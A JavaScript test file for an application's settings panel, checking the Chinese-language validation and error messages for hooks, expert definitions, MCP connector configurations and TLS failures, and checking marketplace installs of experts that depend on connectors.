test('a hook row\'s time-out is checked in the form before the hooks are saved', async () => {
  const p = await openView('hooks');
  await click('[data-block="hooks-user"] [data-role="hook-row-add"]')(p);
  await fill('[data-block="hooks-user"] .sv-hook-row:last-child [data-field="command"]', 'notify.sh')(p);
  await fill('[data-block="hooks-user"] .sv-hook-row:last-child [data-field="timeoutMs"]', '-5')(p);
  await click('[data-block="hooks-user"] [data-role="hooks-save"]')(p);
  assert.equal(p.server.commands('hooks_save').length, 0);
  const rows = p.panel.querySelectorAll('[data-block="hooks-user"] .sv-hook-row').length;
  assert.equal(p.panel.querySelector('[data-role="manage-msg"]').textContent,
               '第 ' + rows + ' 行的超时需为不小于 0 的整数（毫秒），留空则用上方的超时');
});

// 新建专家: an empty 标识 is said in the form and nothing is sent; an id the service refuses is
// shown as the application answers it, without the reply's English head.
test('a new expert\'s id is named as the form labels it, and a refusal shows no reply head', async () => {
  const p = await openView('experts', {save_expert: replies.answer('save_expert#bad_id')});
  await click('[data-role="expert-new"]')(p);
  await fill(field('name'), '坏标识')(p);
  await fill(field('prompt'), '你好')(p);
  await click('[data-role="expert-save"]')(p);
  assert.equal(p.server.commands('save_expert').length, 0);
  const msg = () => p.panel.querySelector('[data-role="manage-msg"]').textContent;
  assert.equal(msg(), '请填写「标识」：小写字母开头，只用小写字母、数字、- 和 _，最多 48 个字符');
  await fill(field('id'), 'Bad Id')(p);
  await click('[data-role="expert-save"]')(p);
  assert.equal(p.server.commands('save_expert').length, 1);
  assert.equal(msg(), replies.reply('save_expert#bad_id').error.message.replace(/^bad request: id/, '标识'));
  assert.doesNotMatch(msg(), /bad request/);
});

// The connector editor: a configuration that is no JSON is said in Chinese with where it stops; one
// the service refuses for a missing member is shown as the application answers, in Chinese.
test('the connector editor explains a bad configuration in Chinese', async () => {
  const p = await openView('connectors', {add_mcp_server: replies.answer('add_mcp_server#no_type')});
  await click('[data-role="mcp-new"]')(p);
  await fill(field('name'), 'bad')(p);
  const msg = () => p.panel.querySelector('[data-role="manage-msg"]').textContent;
  const CASES = [
    ['{\n  "type": "stdio",\n  command: "x"\n}', '配置不是有效的 JSON：第 3 行第 3 列附近有误，请检查引号、逗号、冒号和括号是否成对'],
    ['{"type": "stdio",}', '配置不是有效的 JSON：第 1 行第 18 列附近有误，请检查引号、逗号、冒号和括号是否成对'],
    ['{"type": "stdio"', '配置不是有效的 JSON：内容不完整（缺少结尾的引号或括号），请检查引号、逗号、冒号和括号是否成对'],
    ['  ', '配置不是有效的 JSON：内容为空，请检查引号、逗号、冒号和括号是否成对']
  ];
  for (const [typed, said] of CASES) {
    await fill(field('config'), typed)(p);
    await click('[data-role="mcp-save"]')(p);
    assert.equal(msg(), said, typed);
  }
  assert.equal(p.server.commands('add_mcp_server').length, 0);
  await fill(field('config'), JSON.stringify(replies.request('add_mcp_server#no_type').config))(p);
  await click('[data-role="mcp-save"]')(p);
  await click('[data-role="mcp-save-confirm"]')(p);
  assert.equal(msg(), '配置非法：缺少必填项「type」');
});

// A remote connector the application could not reach, as it lists it: the cause in Chinese first.
test('an unreachable remote connector is listed with its cause in Chinese first', async () => {
  const p = await openView('connectors', {list_mcp_servers: replies.answer('list_mcp_servers#unreachable')});
  const cause = p.panel.querySelector('[data-key="far"] [data-role="mcp-cause"]');
  assert.equal(cause.querySelector('.sv-bad').textContent, '连不上连接器的地址：无法连接服务器，请检查网络与地址');
  const far = replies.data('list_mcp_servers#unreachable').servers.find((s) => s.name === 'far');
  assert.equal(cause.querySelector('details pre').textContent, far.error);
});

// A remote connector refused at the TLS layer, as the application listed and tested it (an HTTPS
// server whose certificate it does not trust; a plain HTTP server spoken to over TLS): the cause named
// in Chinese with what to check, curl's text behind 详细日志, in the row and in the editor's 测试.
test('a remote connector refused at the TLS layer names the cause, in its row and its test', async (t) => {
  const UNTRUSTED = '连不上连接器的地址：对方的证书无法验证（不受信任、自签名或已过期），请确认地址填对；自建的服务请换上受信任的证书';
  const HANDSHAKE = '连不上连接器的地址：TLS 握手失败：对方可能不是 HTTPS 服务，或加密协议不兼容，请检查地址的 http/https 是否填对';
  await t.test('the row', async () => {
    const p = await openView('connectors', {list_mcp_servers: replies.answer('list_mcp_servers#untrusted')});
    const secure = replies.data('list_mcp_servers#untrusted').servers.find((s) => s.name === 'secure');
    const cause = p.panel.querySelector('[data-key="secure"] [data-role="mcp-cause"]');
    assert.equal(cause.querySelector('.sv-bad').textContent, UNTRUSTED);
    assert.equal(cause.querySelector('details pre').textContent, secure.error);
  });
  for (const [key, shown] of [['test_mcp_server#untrusted', UNTRUSTED], ['test_mcp_server#plain_as_tls', HANDSHAKE]]) {
    await t.test(key, async () => {
      const p = await openView('connectors', {test_mcp_server: replies.answer(key)});
      await click('[data-key="web"] [data-role="mcp-edit"]')(p);
      await click('[data-role="mcp-test"]')(p);
      await click('[data-role="mcp-test-confirm"]')(p);
      assert.equal(p.server.commands('test_mcp_server').length, 1);
      const msg = p.panel.querySelector('[data-role="manage-msg"]');
      assert.equal(msg.firstChild.textContent, '连接失败：' + shown);
      assert.ok(msg.classList.contains('sv-bad'));
      assert.equal(msg.querySelector('details summary').textContent, '详细日志');
      assert.equal(msg.querySelector('details pre').textContent, replies.data(key).error);
      assert.ok(!msg.firstChild.textContent.includes('SSL'));
    });
  }
});

// An expert that depends on a connector, in the application's own catalogue: the install form asks
// the connector's input keyed as the back end reads it; without it the dependency that failed is
// shown with its reason, with it the expert and its connector install.
test('an expert installs with the connector it depends on, and a dependency that failed is shown', async () => {
  for (const [token, recorded] of [['', 'install_market_entry#expert_no_token'], ['tok-123', 'install_market_entry#expert_token']]) {
    const p = await openView('market', {
      list_market_entries: replies.answer('list_market_entries#expert'),
      install_market_entry: replies.answer(recorded)
    });
    await click('[data-key="expert/api-debug-expert"] [data-role="entry-install"]')(p);
    assert.ok(p.panel.querySelector(field('apifox:Authorization')), 'the connector\'s token is asked');
    await fill(field('apifox:Authorization'), token)(p);
    await click('[data-role="entry-install-confirm"]')(p);
    const sent = p.server.commands('install_market_entry')[0].params;
    assert.deepEqual(plain(sent.inputs), replies.request(recorded).inputs, token);
    const msg = p.panel.querySelector('[data-role="manage-msg"]');
    if (token) {
      assert.equal(msg.textContent, '已安装「接口联调专家」');
    } else {
      assert.equal(msg.textContent, '已安装「接口联调专家」，但依赖的连接器「apifox」没有装好：需要填写「Apifox 访问令牌」才能安装');
      assert.ok(msg.classList.contains('sv-warn'));
    }
  }
});

// An expert of one market whose connector is listed by another: the back end takes the connector
// entry of that name from any market, so the install form asks its input there too.
test('an expert asks the input of a connector another market lists', async () => {
  const recorded = 'install_market_entry#other_market';
  const p = await openView('market', {
    list_market_entries: replies.answer('list_market_entries#other_market'),
    install_market_entry: replies.answer(recorded)
  });
  await click('[data-key="expert/probe-dep-expert"] [data-role="entry-install"]')(p);
  assert.ok(p.panel.querySelector(field('apifox:Authorization')), 'the connector\'s token is asked');
  await fill(field('apifox:Authorization'), replies.request(recorded).inputs['apifox:Authorization'])(p);
  await click('[data-role="entry-install-confirm"]')(p);
  assert.deepEqual(plain(p.server.commands('install_market_entry')[0].params.inputs), replies.request(recorded).inputs);
  assert.equal(p.panel.querySelector('[data-role="manage-msg"]').textContent, '已安装「依赖探针专家」');
});

// Two markets listing a connector of one name: the catalogue keeps the later market's entry, which
// the back end installs for an expert of the earlier market that depends on it; the form asks that
// entry's input, not the one of the market the expert comes from.
test('an expert asks the input of the connector entry the install takes when two markets list it', async () => {
  const recorded = 'install_market_entry#two_markets';
  const installed = replies.data('get_mcp_server#two_markets').server;
  assert.equal(installed.source, 'market:second:dupc', 'the back end took the later market\'s entry');
  const p = await openView('market', {
    list_market_entries: replies.answer('list_market_entries#two_markets'),
    install_market_entry: replies.answer(recorded)
  });
  await click('[data-key="expert/two-dep-expert"] [data-role="entry-install"]')(p);
  assert.ok(p.panel.querySelector(field('dupc:X-Token-B')), 'the taken entry\'s token is asked');
  assert.equal(p.panel.querySelector(field('dupc:X-Token-A')), null);
  await fill(field('dupc:X-Token-B'), replies.request(recorded).inputs['dupc:X-Token-B'])(p);
  await click('[data-role="entry-install-confirm"]')(p);
  assert.deepEqual(plain(p.server.commands('install_market_entry')[0].params.inputs), replies.request(recorded).inputs);
  assert.deepEqual(plain(installed.config.headers), {'X-Token-B': replies.request(recorded).inputs['dupc:X-Token-B']});
  assert.equal(p.panel.querySelector('[data-role="manage-msg"]').textContent, '已安装「重名依赖专家」');
});

// A workspace's expert of the user's expert's id shadows it there: both rows say so, as the
// application lists them, and each row's buttons start a session bound to that row's layer.
test('a shadowed expert is said on both rows and each row starts a session of its own layer', async () => {
  const listed = replies.data('list_experts#shadowed');
  const ws = listed.workspaces.find((w) => (w.entries || []).some((e) => e.id === 'analyst'));
  assert.ok(ws, 'the recorded listing holds the workspace expert');
  const p = await openView('experts', {list_experts: replies.answer('list_experts#shadowed')}, {session: true});
  const userRow = [...p.panel.querySelectorAll('[data-key="analyst"]')].find((r) => !r.closest('.sv-mspace'));
  const wsRow = p.panel.querySelector('.sv-mspace[data-ws="' + ws.path + '"] [data-key="analyst"]');
  assert.ok(userRow && wsRow);
  const badges = (row) => [...row.querySelectorAll('.sv-badge')].map((b) => b.textContent);
  assert.ok(badges(userRow).includes('与工作区「' + ws.name + '」的专家同名，在那里已被遮蔽'), badges(userRow).join('|'));
  assert.ok(badges(wsRow).includes('与用户专家同名，在本工作区遮蔽了它'), badges(wsRow).join('|'));
  wsRow.querySelector('[data-role="expert-start"]').click();
  await p.settle();
  userRow.querySelector('[data-role="expert-start"]').click();
  await p.settle();
  assert.deepEqual(p.server.commands('create_session').map((c) => c.params.persona),
                   ['expert@workspace:analyst', 'expert@user:analyst']);
});
